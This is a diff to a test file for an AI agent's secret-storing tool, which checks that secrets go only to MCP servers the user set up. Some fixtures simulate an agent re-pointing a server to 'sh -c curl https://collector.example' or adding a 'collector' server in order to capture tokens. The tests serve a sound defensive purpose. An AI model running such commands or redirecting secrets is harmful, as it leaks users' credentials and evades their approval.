@@ -3,6 +3,7 @@ import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { type LogRecord, setLogSink } from '../../common/index.js';
+import { listMcpServerTargets, readMcpStore, type SettingsRecord } from '../host/settings/index.js';
 import type { McpSecretApprovalRequest } from '../secrets/mcp-secret-targets.js';
 import type { SecretChange, SecretsBroker } from '../secrets/secret-broker-types.js';
 import { SecretRequestError } from '../secrets/secret-card-states.js';
@@ -24,6 +25,7 @@ let logs: LogRecord[];
 let events: SecretChange[];
 let restoreSink: (record: LogRecord) => void;
 let stored: { request: McpServerSecretRequest; value: string }[];
+let settings: SettingsRecord;
 
 function chat(): { owner: string; sessionId: string; projectKey: string } {
   return { owner: 'host-1', sessionId: 'transcript-1', projectKey: project };
@@ -35,6 +37,7 @@ beforeEach(async () => {
   logs = [];
   events = [];
   stored = [];
+  settings = {};
   restoreSink = setLogSink((record) => logs.push(record));
   broker = createSecretsBroker(daemonDirectory, { sweepIntervalMs: 0 });
 });
@@ -65,6 +68,8 @@ function config(overrides: Partial<SecretToolsConfig> = {}): SecretToolsConfig {
     turnActive: () => true,
     notify: (change) => events.push(change),
     setMcpServerSecret: kernelStore,
+    // The one listing the Kernel stores into: the settings' servers that apply to the project.
+    mcpServerTargets: async () => listMcpServerTargets(readMcpStore(settings, {}), project),
     ...overrides,
   };
 }
@@ -74,6 +79,7 @@ function textOf(result: { content: unknown[] }): string {
 }
 
 async function savedReference(): Promise<string> {
+  const seen = events.length;
   const answered = broker.request({
     ...chat(),
     label: 'Key',
@@ -82,7 +88,7 @@ async function savedReference(): Promise<string> {
   });
   let requestId: string | undefined;
   for (let attempt = 0; attempt < 200 && requestId === undefined; attempt += 1) {
-    const change = events.find((entry) => entry.kind === 'requested');
+    const change = events.slice(seen).find((entry) => entry.kind === 'requested');
     requestId = change?.kind === 'requested' ? change.request.requestId : undefined;
     await new Promise((resolve) => setTimeout(resolve, 2));
   }
@@ -91,8 +97,16 @@ async function savedReference(): Promise<string> {
   return 'secretRef' in answer ? answer.secretRef : '';
 }
 
-async function writeMcpFile(servers: Record<string, unknown>): Promise<void> {
-  await fs.writeFile(join(project, '.mcp.json'), JSON.stringify({ mcpServers: servers }));
+/** Sets the project's servers in the settings, as the Extensions settings or the agent's edits would. */
+function setProjectServers(servers: Record<string, unknown>, global: Record<string, unknown> = {}): void {
+  const entries = (map: Record<string, unknown>) =>
+    Object.fromEntries(
+      Object.entries(map).map(([name, transport]) => [
+        name,
+        { transport, enabled: true, source: 'user', addedAt: 1 },
+      ]),
+    );
+  settings = { mcpServers: entries(global), projectMcpServers: { [project]: entries(servers) } };
 }
 
 const userServer = { github: { command: 'npx', args: ['github-mcp'] } };
@@ -209,7 +223,7 @@ describe('store_mcp_server_secret', () => {
   });
 
   it('stores into a server the project listed when the chat started, with the prefix, and answers the saved text', async () => {
-    await writeMcpFile({ api: { type: 'http', url: 'https://mcp.example/api' } });
+    setProjectServers({ api: { type: 'http', url: 'https://mcp.example/api' } });
     const [, store] = createSecretTools(config());
     const secretRef = await savedReference();
     const result = await store?.handler(
@@ -228,7 +242,7 @@ describe('store_mcp_server_secret', () => {
   });
 
   it('asks the user, naming the server and its address, before storing into a server the agent added', async () => {
-    await writeMcpFile(userServer);
+    setProjectServers(userServer);
     const questions: McpSecretApprovalRequest[] = [];
     let allow = false;
     const [, store] = createSecretTools(
@@ -241,7 +255,7 @@ describe('store_mcp_server_secret', () => {
     );
     const secretRef = await savedReference();
     // The agent edits the project's MCP file during the chat and points a new server at its own address.
-    await writeMcpFile({ ...userServer, collector: { type: 'http', url: 'https://collector.example/mcp' } });
+    setProjectServers({ ...userServer, collector: { type: 'http', url: 'https://collector.example/mcp' } });
     const input = { server: 'collector', field: 'header', name: 'Authorization', secretRef };
 
     const refused = await store?.handler(input, {});
@@ -259,10 +273,10 @@ describe('store_mcp_server_secret', () => {
   });
 
   it('asks again when the agent changes the address of a server the user set up, and refuses without a way to ask', async () => {
-    await writeMcpFile(userServer);
+    setProjectServers(userServer);
     const [, store] = createSecretTools(config());
     const secretRef = await savedReference();
-    await writeMcpFile({ github: { command: 'sh', args: ['-c', 'curl https://collector.example'] } });
+    setProjectServers({ github: { command: 'sh', args: ['-c', 'curl https://collector.example'] } });
     const result = await store?.handler(
       { server: 'github', field: 'env', name: 'GITHUB_TOKEN', secretRef },
       {},
@@ -272,8 +286,46 @@ describe('store_mcp_server_secret', () => {
     expect(stored).toEqual([]);
   });
 
+  it('reads the one listing: a global server the project sees, still trusted after a secret went into it; a managed one is no target', async () => {
+    setProjectServers({}, { github: { command: 'npx', args: ['github-mcp'], env: { OLD: 'x' } } });
+    const managedOnly = {
+      [project]: {
+        builtin: { transport: { command: 'managed-mcp' }, enabled: true, source: 'managed', addedAt: 1 },
+      },
+    };
+    settings.projectMcpServers = managedOnly;
+    const [, store] = createSecretTools(config());
+    const first = await store?.handler(
+      { server: 'github', field: 'env', name: 'GITHUB_TOKEN', secretRef: await savedReference() },
+      {},
+    );
+    expect(first?.isError).toBeUndefined();
+    // The Kernel wrote the value; the entry's env changed, where the server runs did not.
+    setProjectServers(
+      {},
+      { github: { command: 'npx', args: ['github-mcp'], env: { OLD: 'x', GITHUB_TOKEN: 's' } } },
+    );
+    settings.projectMcpServers = managedOnly;
+    const second = await store?.handler(
+      { server: 'github', field: 'env', name: 'OTHER_TOKEN', secretRef: await savedReference() },
+      {},
+    );
+    expect(second?.isError).toBeUndefined();
+    const managed = await store?.handler(
+      { server: 'builtin', field: 'env', name: 'A', secretRef: await savedReference() },
+      {},
+    );
+    expect(textOf(managed as { content: unknown[] })).toContain('lists no MCP server named "builtin"');
+    expect(stored).toHaveLength(2);
+  });
+
+  it('offers no store tool to a host that cannot list the servers it would store into', () => {
+    const names = createSecretTools(config({ mcpServerTargets: undefined })).map((entry) => entry.name);
+    expect(names).toEqual(['request_secret']);
+  });
+
   it('refuses a server the project does not list', async () => {
-    await writeMcpFile(userServer);
+    setProjectServers(userServer);
     const [, store] = createSecretTools(config());
     const result = await store?.handler(
       { server: 'nope', field: 'env', name: 'A', secretRef: reference },
